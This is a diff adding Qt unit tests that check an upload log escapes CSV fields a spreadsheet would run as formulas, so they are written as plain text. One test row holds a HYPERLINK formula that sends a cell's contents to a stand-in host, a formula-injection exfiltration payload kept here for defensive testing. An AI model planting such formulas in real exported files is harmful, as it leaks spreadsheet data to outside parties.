@@ -1,3 +1,4 @@
+#include "csvreader.h"
 #include "sha256.h"
 #include "uploadlog.h"
 
@@ -22,6 +23,8 @@ private slots:
     void sha256KnownDigests();
     void sha256AnyLengthAnyPieces();
     void fieldsAreQuotedWhereNeeded();
+    void formulasAreWrittenAsText_data();
+    void formulasAreWrittenAsText();
     void diskThatFillsPartWay();
 };
 
@@ -85,6 +88,60 @@ void UploadLogTest::fieldsAreQuotedWhereNeeded()
     QCOMPARE(UploadLog::recordLine(record),
              QStringLiteral("2026-03-29T01:30:05-05:30,anna,PC-7,Line 4,\"Pa,n\"\"el\",\"a.hmi; b,c.hmi\","
                             "\"Pa,n\"\"el\\bin\\panel.bin\",0,e3b0,not started: the binary was not found,,12.2,1.4.0"));
+}
+
+void UploadLogTest::formulasAreWrittenAsText_data()
+{
+    QTest::addColumn<QString>("name");  // a project's name, from a package
+    QTest::addColumn<QString>("read");  // the field as a CSV reader reads it back
+
+    QTest::newRow("a formula") << "=1+1" << "'=1+1";
+    QTest::newRow("a link that sends the sheet away")
+        << "=HYPERLINK(\"http://example.invalid/?\"&A1;\"Conveyor\")"
+        << "'=HYPERLINK(\"http://example.invalid/?\"&A1;\"Conveyor\")";
+    QTest::newRow("a plus") << "+1" << "'+1";
+    QTest::newRow("a minus") << "-1" << "'-1";
+    QTest::newRow("an at sign") << "@SUM(A1)" << "'@SUM(A1)";
+    QTest::newRow("a tab first") << "\t=1" << "'\t=1";
+    QTest::newRow("a carriage return first") << "\r=1" << "' =1";
+    QTest::newRow("plain") << "Conveyor" << "Conveyor";
+    QTest::newRow("a comma") << "Con,veyor" << "Con,veyor";
+    QTest::newRow("a quote") << "Con\"veyor" << "Con\"veyor";
+    QTest::newRow("a formula sign inside") << "Line=4+1" << "Line=4+1";
+}
+
+// Names come from packages: a field that a spreadsheet would run is
+// written as text, every other field as it is, and the older records stay.
+void UploadLogTest::formulasAreWrittenAsText()
+{
+    QFETCH(QString, name);
+    QFETCH(QString, read);
+    QTemporaryDir folder;
+    const QString log = folder.filePath("upload-log.csv");
+    const QByteArray older = "\xEF\xBB\xBF" + UploadLog::headerLine().toUtf8()
+                             + "\r\n2026-12-01T08:00:00+01:00,anna,PC-7,Line4,=1+1,,,,,uploaded,0,1.2,1.3.0\r\n";
+    QFile file(log);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.write(older);
+    file.close();
+
+    UploadRecord record;
+    record.time = QDateTime::currentDateTime();
+    record.project = name;
+    record.packages = QStringList{name + ".hmi"};
+    record.result = "uploaded";
+    QString error;
+    QVERIFY2(UploadLog::append(log, record, &error), qPrintable(error));
+
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QByteArray bytes = file.readAll();
+    QVERIFY(bytes.startsWith(older));
+    const QList<QStringList> records = readCsv(bytes, &error);
+    QVERIFY2(error.isEmpty(), qPrintable(error));
+    QCOMPARE(records.size(), 3);
+    QCOMPARE(records.at(1).at(4), QStringLiteral("=1+1"));
+    QCOMPARE(records.at(2).at(4), read);
+    QCOMPARE(records.at(2).at(5), QString(read + ".hmi"));
 }
 
 // A record that fills the disk part-way is not in the log at all, and the
